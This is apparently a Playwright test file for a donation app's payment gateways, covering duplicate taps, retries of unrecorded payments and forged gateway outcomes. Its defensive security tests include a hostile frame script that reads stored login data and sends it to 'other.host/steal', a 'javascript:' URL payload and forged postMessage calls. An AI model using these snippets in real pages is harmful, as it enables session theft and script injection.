import type { APIRequestContext, Frame, Locator, Page } from '@playwright/test';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test } from './fixtures';
import {
  amountAndTip,
  cardSheetOf,
  fillCard,
  fundOnServer,
  openCheckout,
  openHome,
  openMethods,
  openTopUp,
  openWallet,
  pickGateway,
  signedInRecord,
  signInBeforeStart,
  tapTopUpTile,
} from './flows';
import { expectQuietFor, gatewayFrame, quietLog, sentFields, serverSettings, setFault, snapBoth, toasts, toastTexts, topPage } from './helpers';

// One payment attempt per paying screen, tried as an unlucky donor would: double taps, a second
// payment from the same card sheet, a recording whose answer never comes, a restart, and pages
// that try to tell an outcome they never reached.

const sent = sentFields;

test.use({ timezoneId: 'UTC' });

test.beforeEach(async ({ request }) => {
  await serverSettings(request, { platformFee: '2.5' });
});

/** The donations the server holds for the fundraiser, as its donor view counts them. */
async function raised(request: APIRequestContext): Promise<string> {
  return String((await fundOnServer(request, '1', '1')).total_investment);
}

/** Opens the fundraiser's checkout signed in and types the amount in custom mode. */
async function customCheckout(page: Page, request: APIRequestContext, amount: string): Promise<Locator> {
  await signInBeforeStart(page, await signedInRecord(request));
  await openHome(page);
  const checkout = await openCheckout(page);
  await amountAndTip(checkout, amount);
  return checkout;
}

/** Opens the fundraiser's checkout, types the amount in custom mode and opens the method sheet. */
async function methodSheet(page: Page, request: APIRequestContext, amount = '10'): Promise<Locator> {
  return openMethods(page, await customCheckout(page, request, amount));
}

/** Opens the wallet of the signed-in user and its top-up sheet. */
async function topUpSheet(page: Page, request: APIRequestContext, amount: string): Promise<Locator> {
  await openWallet(page, await signedInRecord(request));
  return openTopUp(page, amount);
}

/** Opens the top-up sheet, types the amount and taps the gateway's tile: its page's frame. */
async function topUpPage(page: Page, request: APIRequestContext, amount: string, title: string, path: string): Promise<Frame> {
  await topUpSheet(page, request, amount);
  await tapTopUpTile(page, title);
  return gatewayFrame(page, path);
}

/** After a restart the home tab shows and offers no kept payment. */
async function expectNothingKeptAfterRestart(page: Page): Promise<void> {
  await page.reload();
  await expect(topPage(page).getByTestId('home-content')).toBeVisible({ timeout: 15_000 });
  // The offer would come of itself once the home tab shows, after reading what is stored: nothing marks one that never comes.
  await expectQuietFor(800, async () => expect(await page.getByTestId('kept-payment-dialog').count()).toBe(0));
}

test.describe('one payment at a time', () => {
  test('a second card top-up from the same card sheet is recorded too', async ({ page, request }) => {
    await topUpSheet(page, request, '100');
    await tapTopUpTile(page, 'Stripe');
    const card = cardSheetOf(page);
    await fillCard(card);
    const success = page.getByTestId('top-up-success');
    for (const round of [1, 2]) {
      await card.getByTestId('card-pay').click();
      const frame = await gatewayFrame(page, 'stripe/index.php');
      await frame.getByRole('link', { name: 'Pay', exact: true }).click();
      await expect(success).toBeVisible();
      await expect.poll(async () => (await sent(request, 'wallet_up.php')).length).toBe(round);
      await success.getByRole('button', { name: 'Another Top Up' }).click();
      await expect(success).toHaveCount(0);
      await expect(card.getByTestId('card-sheet')).toBeVisible();
    }
    expect(await sent(request, 'wallet_up.php')).toEqual([
      { wallet: '100', uid: '1' },
      { wallet: '100', uid: '1' },
    ]);
  });

  test('a double tap on "CONTINUE" with PayStack asks for one page and opens one', async ({ page, request }) => {
    const sheet = await methodSheet(page, request);
    await pickGateway(sheet, 'PayStack');
    await sheet.getByTestId('method-button').dblclick();
    await gatewayFrame(page, 'paystack/checkout.php');
    await quietLog(request);
    expect(await sent(request, 'paystack/index.php')).toHaveLength(1);
    await expect(page.getByTestId('payment-web-view')).toHaveCount(1);
  });

  test('a double tap on "CONTINUE" with Razorpay opens one checkout and records one donation', async ({ page, request }) => {
    const sheet = await methodSheet(page, request);
    await pickGateway(sheet, 'Razorpay');
    await sheet.getByTestId('method-button').dblclick();
    const standIns = page.getByTestId('razorpay-stand-in');
    await expect(standIns.first()).toBeAttached();
    // A second checkout would be opened by the second tap: nothing marks one that never opens.
    await expectQuietFor(500, async () => expect(await standIns.count()).toBe(1));
    await standIns.first().locator('button[data-act="success"]').click();
    await expect(page.getByTestId('thank-you-dialog')).toBeVisible();
    await quietLog(request);
    expect(await sent(request, 'donate_now.php')).toHaveLength(1);
  });

  test('a double tap on a top-up tile opens one page, whose payment is recorded once', async ({ page, request }) => {
    const sheet = await topUpSheet(page, request, '40');
    await sheet.locator('[data-testid="top-up-gateway"][data-title="Paytm"]').dblclick();
    const frame = await gatewayFrame(page, 'paytm/index.php');
    // A second page would be opened by the second tap: nothing marks one that never opens.
    await expectQuietFor(300, async () => expect(await page.getByTestId('payment-web-view').count()).toBe(1));
    await frame.getByRole('link', { name: 'Pay', exact: true }).click();
    await expect(page.getByTestId('top-up-success')).toBeVisible();
    expect(await sent(request, 'wallet_up.php')).toEqual([{ wallet: '40', uid: '1' }]);
  });

  test('a double tap on "Donate Now" opens one method sheet', async ({ page, request }) => {
    const checkout = await customCheckout(page, request, '10');
    await checkout.getByRole('button', { name: 'Donate Now' }).dblclick();
    await expect(page.getByTestId('method-sheet').first()).toBeVisible();
    // A second sheet would be opened by the second tap: nothing marks one that never opens.
    await expectQuietFor(600, async () => expect(await page.getByTestId('method-sheet').count()).toBe(1));
  });
});

test.describe('a paid outcome whose recording does not get through', () => {
  test('is kept: the page closes, "Try again" sends the same fields, and the donation is recorded', async ({ page, request }) => {
    const before = await raised(request);
    const sheet = await methodSheet(page, request);
    await pickGateway(sheet, 'Paytm');
    await sheet.getByTestId('method-button').click();
    const frame = await gatewayFrame(page, 'paytm/index.php');
    await page.route('**/api/donate_now.php', (route) => route.abort('connectionreset'));
    await frame.getByRole('link', { name: 'Pay', exact: true }).click();
    const kept = page.getByTestId('kept-payment-dialog');
    await expect(kept).toBeVisible();
    await expect(kept).toContainText('Payment not recorded yet');
    await expect(page.getByTestId('payment-web-view')).toHaveCount(0);
    await expect(page.getByTestId('thank-you-dialog')).toHaveCount(0);
    await snapBoth(page, 'payment-kept');
    // Still no connection: it stays offered.
    await kept.getByRole('button', { name: 'Try again' }).click();
    await expect(kept.getByRole('button', { name: 'Try again' })).toBeVisible();
    await page.unroute('**/api/donate_now.php');
    await kept.getByRole('button', { name: 'Try again' }).click();
    await expect(page.getByTestId('thank-you-dialog')).toBeVisible();
    await expect(kept).toHaveCount(0);
    const [donation] = await sent(request, 'donate_now.php');
    expect(donation).toMatchObject({ amt: '10.0', payment_method_id: '6', transaction_id: expect.stringMatching(/^PAY[0-9A-F]{10}$/), platform_fees: '0.25' });
    expect(Number(await raised(request)) - Number(before)).toBe(10);
  });

  test('an answer lost after the server took it: "Try again" counts it once', async ({ page, request }) => {
    const before = await raised(request);
    const sheet = await methodSheet(page, request);
    await pickGateway(sheet, 'FlutterWave');
    await sheet.getByTestId('method-button').click();
    const frame = await gatewayFrame(page, 'flutterwave/index.php');
    await page.route('**/api/donate_now.php', async (route) => {
      await route.fetch();
      await route.abort('connectionreset');
    });
    await frame.getByRole('link', { name: 'Pay', exact: true }).click();
    const kept = page.getByTestId('kept-payment-dialog');
    await expect(kept).toBeVisible();
    await page.unroute('**/api/donate_now.php');
    await kept.getByRole('button', { name: 'Try again' }).click();
    await expect(page.getByTestId('thank-you-dialog')).toBeVisible();
    const recordings = await sent(request, 'donate_now.php');
    expect(recordings).toHaveLength(2);
    expect(recordings[1]).toEqual(recordings[0]);
    expect(Number(await raised(request)) - Number(before)).toBe(10);
  });

  test('is offered again once the home tab shows after a restart, until the server takes it', async ({ page, request }) => {
    await setFault(request, { script: 'donate_now.php', mode: 'html', times: 1 });
    const sheet = await methodSheet(page, request);
    await pickGateway(sheet, 'Paytm');
    await sheet.getByTestId('method-button').click();
    const frame = await gatewayFrame(page, 'paytm/index.php');
    await frame.getByRole('link', { name: 'Pay', exact: true }).click();
    await expect(page.getByTestId('kept-payment-dialog')).toBeVisible();
    await page.reload();
    await expect(topPage(page).getByTestId('home-content')).toBeVisible({ timeout: 15_000 });
    const kept = page.getByTestId('kept-payment-dialog');
    await expect(kept).toBeVisible();
    await kept.getByRole('button', { name: 'Try again' }).click();
    await expect(page.getByTestId('thank-you-dialog')).toBeVisible();
    const recordings = await sent(request, 'donate_now.php');
    expect(recordings).toHaveLength(2);
    expect(recordings[1]).toEqual(recordings[0]);
    await page.getByTestId('thank-you-dialog').getByRole('button', { name: 'Ok' }).click();
    await expectNothingKeptAfterRestart(page);
  });

  test('a refusal stays offered with the server\'s words, after a restart too, until it is dismissed', async ({ page, request }) => {
    const frame = await topUpPage(page, request, '100', 'Paytm', 'paytm/index.php');
    await setFault(request, { script: 'wallet_up.php', mode: 'broken', times: 1 });
    await frame.getByRole('link', { name: 'Pay', exact: true }).click();
    const kept = page.getByTestId('kept-payment-dialog');
    await expect(kept).toBeVisible();
    await expect(page.getByTestId('payment-web-view')).toHaveCount(0);
    await setFault(request, { script: 'wallet_up.php', mode: 'refuse', times: 1 });
    await kept.getByRole('button', { name: 'Try again' }).click();
    await expect(kept.getByTestId('kept-payment-refusal')).toHaveText('Request refused');
    await expect(kept.getByRole('button', { name: 'Try again' })).toBeVisible();
    await expect(page.getByTestId('top-up-success')).toHaveCount(0);
    await snapBoth(page, 'payment-kept-refused');
    await page.reload();
    await expect(kept.getByTestId('kept-payment-refusal')).toHaveText('Request refused', { timeout: 15_000 });
    await kept.getByRole('button', { name: 'Dismiss' }).click();
    await expect(kept).toHaveCount(0);
    expect(await sent(request, 'wallet_up.php')).toEqual([
      { wallet: '100', uid: '1' },
      { wallet: '100', uid: '1' },
    ]);
    await expectNothingKeptAfterRestart(page);
  });

  test('a top-up kept after a 500 is recorded by "Try again" with its success sheet', async ({ page, request }) => {
    const frame = await topUpPage(page, request, '75', 'Khalti Payment', 'Khalti/index.php');
    await setFault(request, { script: 'wallet_up.php', mode: 'status', status: 500, times: 1 });
    await frame.getByRole('button', { name: 'Pay', exact: true }).click();
    const kept = page.getByTestId('kept-payment-dialog');
    await expect(kept).toBeVisible();
    await kept.getByRole('button', { name: 'Try again' }).click();
    const success = page.getByTestId('top-up-success');
    await expect(success).toContainText('Top up ₹75.00');
    await expect(topPage(page).getByTestId('wallet-screen-balance')).toHaveText('₹1325');
  });
});

/** What the server holds of the seeded user: her wallet, and what the fundraiser has raised. */
async function totals(request: APIRequestContext): Promise<{ wallet: number; raised: number }> {
  const state = (await (await request.get('__test__/state')).json()) as { users: Array<{ id: string; wallet: string }> };
  return { wallet: Number(state.users.find((u) => u.id === '1')?.wallet), raised: Number(await raised(request)) };
}

/** A kept payment's recording, as the edges a donor on a bad network meets: each counts once. */
type Edge = 'answer lost after the server took it' | 'a 500' | 'a refusal' | 'a restart' | 'three quick taps on "Try again"';

const EDGES: readonly Edge[] = ['answer lost after the server took it', 'a 500', 'a refusal', 'a restart', 'three quick taps on "Try again"'];

const KINDS = {
  'top-up': { script: 'wallet_up.php', amount: 40, changes: 'wallet' as const },
  // MercadoPago's outcome carries no reference: the server cannot tell a repeat, the app must.
  'donation without a reference': { script: 'donate_now.php', amount: 10, changes: 'raised' as const },
};

test.describe('a kept payment counts once', () => {
  for (const [kind, { script, amount, changes }] of Object.entries(KINDS)) {
    for (const edge of EDGES) {
      test(`${kind}: ${edge}`, async ({ page, request }) => {
        const before = await totals(request);
        const frame = kind === 'top-up' ? await topUpPage(page, request, String(amount), 'Paytm', 'paytm/index.php') : await (async () => {
          const sheet = await methodSheet(page, request, String(amount));
          await pickGateway(sheet, 'MercadoPago');
          await sheet.getByTestId('method-button').click();
          return gatewayFrame(page, 'merpago/index.php');
        })();
        if (edge === 'answer lost after the server took it') {
          await page.route(`**/api/${script}`, async (route) => {
            await route.fetch();
            await route.abort('connectionreset');
          });
        } else if (edge === 'a refusal') {
          await setFault(request, { script, mode: 'refuse', times: 1 });
        } else {
          await setFault(request, { script, mode: edge === 'a restart' ? 'html' : 'status', status: 500, times: 1 });
        }
        await frame.getByRole('link', { name: 'Pay', exact: true }).click();
        const kept = page.getByTestId('kept-payment-dialog');
        await expect(kept).toBeVisible();
        // The dialog is the one message: no toast says otherwise or covers its button.
        await expect(toasts(page)).toHaveCount(0);
        if (edge === 'a refusal') await expect(kept.getByTestId('kept-payment-refusal')).toHaveText('Request refused');
        await page.unroute(`**/api/${script}`);
        if (edge === 'a restart') {
          await page.reload();
          await expect(kept).toBeVisible({ timeout: 15_000 });
        }
        const tryAgain = kept.getByRole('button', { name: 'Try again' });
        if (edge === 'three quick taps on "Try again"') {
          await expect(tryAgain).toBeVisible();
          await tryAgain.evaluate((button) => {
            for (let i = 0; i < 3; i++) setTimeout(() => (button as HTMLButtonElement).click(), i * 25);
          });
        } else {
          await tryAgain.click();
        }
        const success = page.getByTestId(kind === 'top-up' ? 'top-up-success' : 'thank-you-dialog');
        await expect(success).toBeVisible();
        await expect(kept).toHaveCount(0);
        await quietLog(request);
        await expect(success).toHaveCount(1);
        const sends = edge === 'answer lost after the server took it' ? 1 : 2;
        expect(await sent(request, script)).toHaveLength(sends);
        const after = await totals(request);
        expect(after[changes] - before[changes]).toBe(amount);
      });
    }
  }
});

test('while a paid outcome is recorded a spinner shows over the page', async ({ page, request }) => {
  const sheet = await methodSheet(page, request);
  await pickGateway(sheet, 'Paytm');
  await sheet.getByTestId('method-button').click();
  const frame = await gatewayFrame(page, 'paytm/index.php');
  // Long enough for both pictures and their checks on a busy machine: the thank-you dialog
  // fading in over the second one would be read as faint text.
  await setFault(request, { script: 'donate_now.php', mode: 'ok', delayMs: 6000, times: 1 });
  await frame.getByRole('link', { name: 'Pay', exact: true }).click();
  await expect(page.getByTestId('payment-recording')).toBeVisible();
  await snapBoth(page, 'payment-recording');
  await expect(page.getByTestId('payment-recording')).toBeVisible();
  await expect(page.getByTestId('thank-you-dialog')).toBeVisible();
  await expect(page.getByTestId('payment-recording')).toHaveCount(0);
});

test.describe('what a gateway page can tell the app', () => {
  test('an outcome reached by a server redirect is recorded, once', async ({ page, request }) => {
    const sheet = await methodSheet(page, request);
    await pickGateway(sheet, 'Paytm');
    await sheet.getByTestId('method-button').click();
    const frame = await gatewayFrame(page, 'paytm/index.php');
    await frame.getByRole('link', { name: 'Pay through the server' }).click();
    await expect(page.getByTestId('thank-you-dialog')).toBeVisible();
    await quietLog(request);
    const recorded = await sent(request, 'donate_now.php');
    expect(recorded.map((d) => [d.payment_method_id, d.transaction_id.slice(0, 3)])).toEqual([['6', 'PAY']]);
  });

  test('an outcome on another host, in a history change or at the app\'s own address counts for nothing', async ({ page, request, workerServer }) => {
    await page.route('http://other.host/**', (route) => route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>Elsewhere</title><p>Elsewhere</p>' }));
    const sheet = await methodSheet(page, request);
    const appOrigin = new URL(page.url()).origin;
    const fake = '?status=successful&transaction_id=FAKE';
    for (const move of ['history', 'app', 'other host'] as const) {
      await pickGateway(sheet, 'FlutterWave');
      await sheet.getByTestId('method-button').click();
      const frame = await gatewayFrame(page, 'flutterwave/index.php');
      if (move === 'history') await frame.evaluate((q) => history.pushState(null, '', q), fake);
      else await frame.evaluate((to) => void (window.location.href = to), move === 'app' ? `${appOrigin}/${fake}` : `http://other.host/anything${fake}`);
      // Taken for an outcome, it would be recorded at once.
      await quietLog(request);
      await expect(page.getByTestId('thank-you-dialog')).toHaveCount(0);
      if (move !== 'other host') expect(new URL(frame.url()).origin).toBe(new URL(workerServer.gatewayUrl).origin);
      await page.getByTestId('web-page-close').click();
      await expect(page.getByTestId('payment-web-view')).toHaveCount(0);
    }
    expect(await sent(request, 'donate_now.php')).toEqual([]);
  });

  test('a page of a third origin inside the payment frame cannot tell an outcome; the real success address still records', async ({ page, request, workerServer }) => {
    const forged = `${workerServer.gatewayUrl}paytm/return.php?status=successful&transaction_id=FORGED`;
    const real = `${workerServer.gatewayUrl}paytm/return.php?status=successful&transaction_id=REAL`;
    // A real server of its own on the loopback address: a page of a third origin, which the
    // browser lets navigate back to the gateway pages as a bank's page would.
    const third = createServer((_req, res) => {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      res.end(`<!doctype html><title>Elsewhere</title><p>Elsewhere</p><script>
        var forged = ${JSON.stringify(forged)};
        top.postMessage({ talvo: 'loaded', url: forged }, '*');
        top.postMessage({ talvo: 'navigate', id: 'x:1', url: forged, main: true }, '*');
        document.body.setAttribute('data-posted', 'yes');
      </script>`);
    });
    await new Promise<void>((ready) => third.listen(0, '127.0.0.1', ready));
    const thirdUrl = `http://127.0.0.1:${(third.address() as AddressInfo).port}/landing`;
    try {
      const sheet = await methodSheet(page, request);
      await pickGateway(sheet, 'Paytm');
      await sheet.getByTestId('method-button').click();
      const frame = await gatewayFrame(page, 'paytm/index.php');
      await frame.evaluate((to) => void (window.location.href = to), thirdUrl);
      const elsewhere = () => page.frames().find((f) => f.url() === thirdUrl);
      await expect.poll(() => elsewhere()?.locator('body').getAttribute('data-posted')).toBe('yes');
      // Taken for an outcome, the forged address would be recorded at once.
      await quietLog(request);
      await expect(page.getByTestId('thank-you-dialog')).toHaveCount(0);
      expect(await sent(request, 'donate_now.php')).toEqual([]);
      await elsewhere()!.evaluate((to) => void (window.location.href = to), real);
      await expect(page.getByTestId('thank-you-dialog')).toBeVisible();
      expect((await sent(request, 'donate_now.php')).map((d) => d.transaction_id)).toEqual(['REAL']);
    } finally {
      await new Promise((done) => third.close(done));
    }
  });

  test('a "javascript:" payment address is not opened: it says so and runs nothing', async ({ page, request }) => {
    await page.route('**/paystack/index.php', (route) =>
      route.fulfill({
        contentType: 'application/json; charset=utf-8',
        body: JSON.stringify({ status: true, message: 'Authorization URL created', data: { authorization_url: "javascript:parent.document.title='pwned';void 0", access_code: 'a', reference: 'r' } }),
      }),
    );
    const sheet = await methodSheet(page, request);
    const title = await page.title();
    await pickGateway(sheet, 'PayStack');
    await sheet.getByTestId('method-button').click();
    await expect(toasts(page)).toHaveCount(1);
    expect(await toastTexts(page)).toEqual(['Something went Wrong....!!!']);
    // An address that ran would change the title or open the page: nothing marks one that never runs.
    await expectQuietFor(500, async () => {
      expect(await page.getByTestId('payment-web-view').count()).toBe(0);
      expect(await page.title()).toBe(title);
    });
    // The attempt ended with its launch: the next tap launches again.
    await sheet.getByTestId('method-button').click();
    await expect.poll(async () => (await sent(request, 'paystack/index.php')).length).toBe(0);
  });

  test('a gateway page runs apart from the app: it cannot read the stored user, rewrite the app or send it away', async ({ page, request, workerServer }) => {
    const stolen: string[] = [];
    await page.route('http://other.host/**', async (route) => {
      stolen.push(route.request().url());
      await route.fulfill({ body: '' });
    });
    const hostile = `<!doctype html><html><head><title>Pay</title></head><body><script>
      var seen = {};
      try { seen.user = String(parent.localStorage.getItem('userLogin')); } catch (e) { seen.user = 'blocked'; }
      try { parent.document.body.innerHTML = '<h1>Rewritten</h1>'; seen.app = 'rewritten'; } catch (e) { seen.app = 'blocked'; }
      try { seen.storage = String(localStorage.getItem('userLogin')); } catch (e) { seen.storage = 'blocked'; }
      fetch('http://other.host/steal?d=' + encodeURIComponent(JSON.stringify(seen)), { mode: 'no-cors' }).catch(function () {});
      document.body.setAttribute('data-seen', JSON.stringify(seen));
    </script></body></html>`;
    await page.route('**/flutterwave/index.php*', (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: hostile }));
    const sheet = await methodSheet(page, request);
    await pickGateway(sheet, 'FlutterWave');
    await sheet.getByTestId('method-button').click();
    const frame = await gatewayFrame(page, 'flutterwave/index.php');
    await expect.poll(() => frame.locator('body').getAttribute('data-seen')).not.toBeNull();
    expect(JSON.parse((await frame.locator('body').getAttribute('data-seen'))!)).toEqual({ user: 'blocked', app: 'blocked', storage: 'null' });
    expect(new URL(frame.url()).origin).toBe(new URL(workerServer.gatewayUrl).origin);
    expect(new URL(frame.url()).origin).not.toBe(new URL(page.url()).origin);
    await expect(page.getByText('Rewritten')).toHaveCount(0);
    await expect(page.getByTestId('payment-web-view')).toBeVisible();
    await expect.poll(() => stolen.length).toBe(1);
    expect(stolen[0]).not.toContain('asha');
  });

  test('the page shows a spinner until its first page has loaded, and its close button closes it at once with nothing recorded', async ({ page, request }) => {
    await page.route('**/Midtrans/index.php*', async (route) => {
      await new Promise((done) => setTimeout(done, 4000));
      await route.continue();
    });
    const sheet = await methodSheet(page, request);
    await pickGateway(sheet, 'Midtrans');
    await sheet.getByTestId('method-button').click();
    await expect(page.getByTestId('web-page-loading')).toBeVisible();
    await snapBoth(page, 'gateway-page-loading');
    await gatewayFrame(page, 'Midtrans/index.php');
    await expect(page.getByTestId('web-page-loading')).toHaveCount(0);
    await snapBoth(page, 'gateway-page');
    await page.getByTestId('web-page-close').click();
    await expect(page.getByTestId('payment-web-view')).toHaveCount(0);
    await expect(sheet.getByTestId('method-sheet')).toBeVisible();
    expect(await sent(request, 'donate_now.php')).toEqual([]);
  });
});
